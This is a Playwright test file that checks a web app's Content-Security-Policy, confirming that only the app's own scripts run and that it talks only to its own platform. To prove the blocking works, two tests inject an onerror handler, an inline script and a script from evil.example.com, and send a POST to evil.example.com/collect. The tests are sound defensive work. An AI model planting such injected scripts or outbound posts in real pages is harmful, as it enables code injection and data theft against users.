/** The app's Content-Security-Policy: only the app's own scripts run, and it talks only to its platform. */
import { test, expect, openApp, navigate, front } from './fixtures'
import type { Page } from '@playwright/test'

/** Records every policy violation of the page from its first script on. */
async function watchViolations(page: Page) {
  // Must be installed before openApp: an init script runs ahead of the page's own scripts on each
  // load, so a later call would miss the violations of the first load. A reload starts a new list.
  await page.addInitScript(() => {
    const w = window as any
    w.__violations = []
    document.addEventListener('securitypolicyviolation', (e) => w.__violations.push(`${e.effectiveDirective} ${e.blockedURI}`))
  })
  // Reads the list afresh on each call, which lets a test hand this function straight to
  // expect.poll.
  return () => page.evaluate(() => (window as any).__violations as string[])
}

/** Takes the console errors a test provokes on purpose out of the page's error list. */
function allowRefusals(pageErrors: string[]) {
  const kept = pageErrors.filter((e) => !/Content Security Policy|Refused to (execute|connect|load|frame)/.test(e))
  // Edits the array in place because the pageErrors fixture holds the same array and expects it to
  // be empty after the test; a new array would leave the refusals there to fail it.
  pageErrors.splice(0, pageErrors.length, ...kept)
}

test('the page carries the policy, has no inline handlers, and its stylesheet applies before the launch screen goes', async ({ page, platform }) => {
  const violations = await watchViolations(page)
  await openApp(page, platform)
  await expect(page.locator('#launch')).toHaveCount(0)
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  // Each pattern spans the whole directive: "script-src 'self' 'unsafe-inline'" would not match,
  // as only a semicolon or the end may follow 'self'.
  expect(policy).toMatch(/(^|; )script-src 'self'(;|$)/)
  expect(policy).toMatch(/(^|; )object-src 'none'(;|$)/)
  const inline = await page.evaluate(() =>
    Array.from(document.querySelectorAll('*')).flatMap((el) =>
      Array.from(el.attributes)
        .filter((a) => /^on/i.test(a.name))
        .map((a) => `${el.tagName} ${a.name}`),
    ),
  )
  expect(inline).toEqual([])
  const applied = await page.evaluate(() => {
    const link = document.querySelector<HTMLLinkElement>('link[data-app-style]')
    // The link's sheet is null until the stylesheet has loaded, so the rel value alone would not
    // prove that the styles apply.
    return !!link && link.rel === 'stylesheet' && !!link.sheet && link.sheet.cssRules.length > 0
  })
  expect(applied).toBe(true)
  await navigate(page, '/pages/user/login')
  await expect(front(page).getByRole('button', { name: '《用户协议》' })).toBeVisible()
  expect(await violations()).toEqual([])
})

test('script put into the page does not run, inline or from another host', async ({ page, platform, pageErrors }) => {
  const violations = await watchViolations(page)
  await openApp(page, platform)
  await page.evaluate(() => {
    // A script element inserted through HTML text never runs, policy or not, so the markup tries
    // an event handler and the two scripts are built as elements.
    document.body.insertAdjacentHTML('beforeend', '<img src="/no-such.png" onerror="window.__hit=\'handler\'">')
    const inline = document.createElement('script')
    inline.textContent = "window.__hit = 'inline'"
    document.body.appendChild(inline)
    const remote = document.createElement('script')
    remote.src = 'https://evil.example.com/x.js'
    document.body.appendChild(remote)
  })
  // Violation events arrive after the evaluate call returns, hence the poll; their order and extra
  // entries do not matter.
  await expect
    .poll(violations)
    .toEqual(expect.arrayContaining(['script-src-attr inline', 'script-src-elem inline', 'script-src-elem https://evil.example.com/x.js']))
  expect(await page.evaluate(() => (window as any).__hit)).toBeUndefined()
  allowRefusals(pageErrors)
})

test('the app cannot send to a host other than its platform', async ({ page, platform, pageErrors }) => {
  const violations = await watchViolations(page)
  await openApp(page, platform)
  // Turns the rejection into a plain value, since a rejected promise would make evaluate throw.
  const outcome = await page.evaluate(() =>
    fetch('https://evil.example.com/collect', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    ),
  )
  expect(outcome).toBe('refused')
  await expect.poll(violations).toContain('connect-src https://evil.example.com/collect')
  // Its own platform still answers.
  expect(
    await page.evaluate(() =>
      fetch('./api/getService', { method: 'POST' })
        .then((r) => r.json())
        .then((b) => b.code),
    ),
  ).toBe(2000)
  allowRefusals(pageErrors)
})
